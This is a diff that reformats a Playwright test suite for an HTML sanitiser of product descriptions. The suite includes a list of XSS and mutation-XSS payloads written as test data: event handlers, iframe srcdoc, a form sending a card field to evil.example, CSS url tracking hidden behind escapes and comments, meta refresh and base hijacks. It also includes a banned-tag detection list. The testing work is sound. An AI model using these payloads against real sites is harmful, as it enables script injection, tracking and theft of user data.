@@ -32,7 +32,10 @@ async function bundle(): Promise<string> {
 
 beforeAll(async () => {
   const code = await bundle();
-  browser = await chromium.launch({ executablePath: process.env.CHROMIUM_PATH ?? '/usr/bin/chromium', args: ['--disable-gpu'] });
+  browser = await chromium.launch({
+    executablePath: process.env.CHROMIUM_PATH ?? '/usr/bin/chromium',
+    args: ['--disable-gpu'],
+  });
   page = await browser.newPage();
   await page.setContent('<!doctype html><html><body></body></html>');
   await page.addScriptTag({ content: `window.hits = 0; window.hit = () => { window.hits += 1; };\n${code}` });
@@ -42,21 +45,40 @@ afterAll(async () => {
   await browser?.close();
 });
 
-const sanitize = (html: string) => page.evaluate((h) => window.HtmlSanitizer.sanitizeDescriptionHtml(h), html);
+const sanitize = (html: string) =>
+  page.evaluate((h) => window.HtmlSanitizer.sanitizeDescriptionHtml(h), html);
 
 /** What must never survive, checked on the parsed output. */
 function inspect(html: string) {
   return page.evaluate((h) => {
     const doc = new DOMParser().parseFromString(`<body>${h}</body>`, 'text/html');
     const problems: string[] = [];
-    const banned = ['script', 'iframe', 'frame', 'object', 'embed', 'form', 'input', 'button', 'textarea', 'select', 'style', 'link', 'meta', 'base', 'svg', 'math'];
+    const banned = [
+      'script',
+      'iframe',
+      'frame',
+      'object',
+      'embed',
+      'form',
+      'input',
+      'button',
+      'textarea',
+      'select',
+      'style',
+      'link',
+      'meta',
+      'base',
+      'svg',
+      'math',
+    ];
     for (const el of Array.from(doc.body.querySelectorAll('*'))) {
       const tag = el.tagName.toLowerCase();
       if (banned.includes(tag)) problems.push(`tag ${tag}`);
       for (const a of Array.from(el.attributes)) {
         const name = a.name.toLowerCase();
         if (name.startsWith('on')) problems.push(`event ${name}`);
-        if ((name === 'src' || name === 'href') && !/^https?:\/\//i.test(a.value)) problems.push(`${name}=${a.value}`);
+        if ((name === 'src' || name === 'href') && !/^https?:\/\//i.test(a.value))
+          problems.push(`${name}=${a.value}`);
         if (name === 'style' && /url\s*\(/i.test(a.value)) problems.push(`style ${a.value}`);
         if (['srcset', 'action', 'formaction', 'xlink:href'].includes(name)) problems.push(name);
       }
@@ -80,12 +102,21 @@ const hostile: [string, string][] = [
   ['srcset', '<img src="https://cdn.example.com/a.png" srcset="javascript:hit() 1x">'],
   ['iframe', '<iframe src="https://evil.example" onload="hit()"></iframe>'],
   ['iframe srcdoc', '<iframe srcdoc="<script>parent.hit()</script>"></iframe>'],
-  ['object and embed', '<object data="https://evil.example/x.swf"></object><embed src="https://evil.example/x.swf">'],
-  ['form', '<form action="https://evil.example"><input name="card"><button formaction="https://evil.example">Go</button></form>'],
+  [
+    'object and embed',
+    '<object data="https://evil.example/x.swf"></object><embed src="https://evil.example/x.swf">',
+  ],
+  [
+    'form',
+    '<form action="https://evil.example"><input name="card"><button formaction="https://evil.example">Go</button></form>',
+  ],
   ['style url', '<p style="background:url(https://track.example/p.gif)">x</p>'],
   ['style url behind an escape', '<p style="background-image: u\\72l(https://track.example/p.gif)">x</p>'],
   ['style url behind a comment', '<p style="background:u/**/rl(https://track.example/p.gif)">x</p>'],
-  ['style element', '<style>@import "https://evil.example/x.css"; body{background:url(https://t.example)}</style>'],
+  [
+    'style element',
+    '<style>@import "https://evil.example/x.css"; body{background:url(https://t.example)}</style>',
+  ],
   ['link element', '<link rel="stylesheet" href="https://evil.example/x.css">'],
   ['meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example">'],
   ['base element', '<base href="https://evil.example/">'],
@@ -93,7 +124,10 @@ const hostile: [string, string][] = [
   ['svg script', '<svg><script>hit()</script></svg>'],
   ['details toggle', '<details open ontoggle="hit()"><summary>x</summary></details>'],
   ['body handler', '<body onload="hit()"><p>x</p></body>'],
-  ['mXSS through math', '<math><mtext><table><mglyph><style><img src=x onerror=hit()></style></mglyph></table></mtext></math>'],
+  [
+    'mXSS through math',
+    '<math><mtext><table><mglyph><style><img src=x onerror=hit()></style></mglyph></table></mtext></math>',
+  ],
   ['mXSS through noscript', '<noscript><p title="</noscript><img src=x onerror=hit()>"></noscript>'],
   ['mXSS through template', '<template><img src=x onerror=hit()></template>'],
   ['link click handler', '<a href="https://shop.example/p/1" onclick="hit()">x</a>'],
@@ -122,18 +156,40 @@ describe('sanitizeDescriptionHtml', () => {
         return window.hits;
       }, list);
     // the same fragments unsanitised do run here, so a clean run means the sanitiser stopped them
-    const raw = hostile.map(([, html]) => html).filter((h) => /onerror|onload|ontoggle/.test(h) && !/<meta|<base|<iframe/.test(h));
+    const raw = hostile
+      .map(([, html]) => html)
+      .filter((h) => /onerror|onload|ontoggle/.test(h) && !/<meta|<base|<iframe/.test(h));
     expect(await render(raw)).toBeGreaterThan(0);
     expect(await render(await Promise.all(hostile.map(([, html]) => sanitize(html))))).toBe(0);
   });
 
   it.each([
-    ['headings, lists and emphasis', '<h3>蘋果</h3><ul><li><b>甜</b> <i>脆</i></li></ul>', '<h3>蘋果</h3><ul><li><b>甜</b> <i>脆</i></li></ul>'],
-    ['a picture from an https address', '<p><img src="https://cdn.example.com/a.png" alt="a" width="300"></p>', '<p><img src="https://cdn.example.com/a.png" alt="a" width="300"></p>'],
-    ['an http link', '<a href="http://shop.example/p/1">more</a>', '<a href="http://shop.example/p/1">more</a>'],
-    ['a colour style', '<p style="color: red; text-align: center">x</p>', '<p style="color: red; text-align: center">x</p>'],
+    [
+      'headings, lists and emphasis',
+      '<h3>蘋果</h3><ul><li><b>甜</b> <i>脆</i></li></ul>',
+      '<h3>蘋果</h3><ul><li><b>甜</b> <i>脆</i></li></ul>',
+    ],
+    [
+      'a picture from an https address',
+      '<p><img src="https://cdn.example.com/a.png" alt="a" width="300"></p>',
+      '<p><img src="https://cdn.example.com/a.png" alt="a" width="300"></p>',
+    ],
+    [
+      'an http link',
+      '<a href="http://shop.example/p/1">more</a>',
+      '<a href="http://shop.example/p/1">more</a>',
+    ],
+    [
+      'a colour style',
+      '<p style="color: red; text-align: center">x</p>',
+      '<p style="color: red; text-align: center">x</p>',
+    ],
     ['a paragraph of one line break', '<p><br></p>', '<p><br></p>'],
-    ['a table', '<table><tbody><tr><td colspan="2">x</td></tr></tbody></table>', '<table><tbody><tr><td colspan="2">x</td></tr></tbody></table>'],
+    [
+      'a table',
+      '<table><tbody><tr><td colspan="2">x</td></tr></tbody></table>',
+      '<table><tbody><tr><td colspan="2">x</td></tr></tbody></table>',
+    ],
   ])('keeps %s', async (_name, html, expected) => {
     expect(await sanitize(html)).toBe(expected);
   });
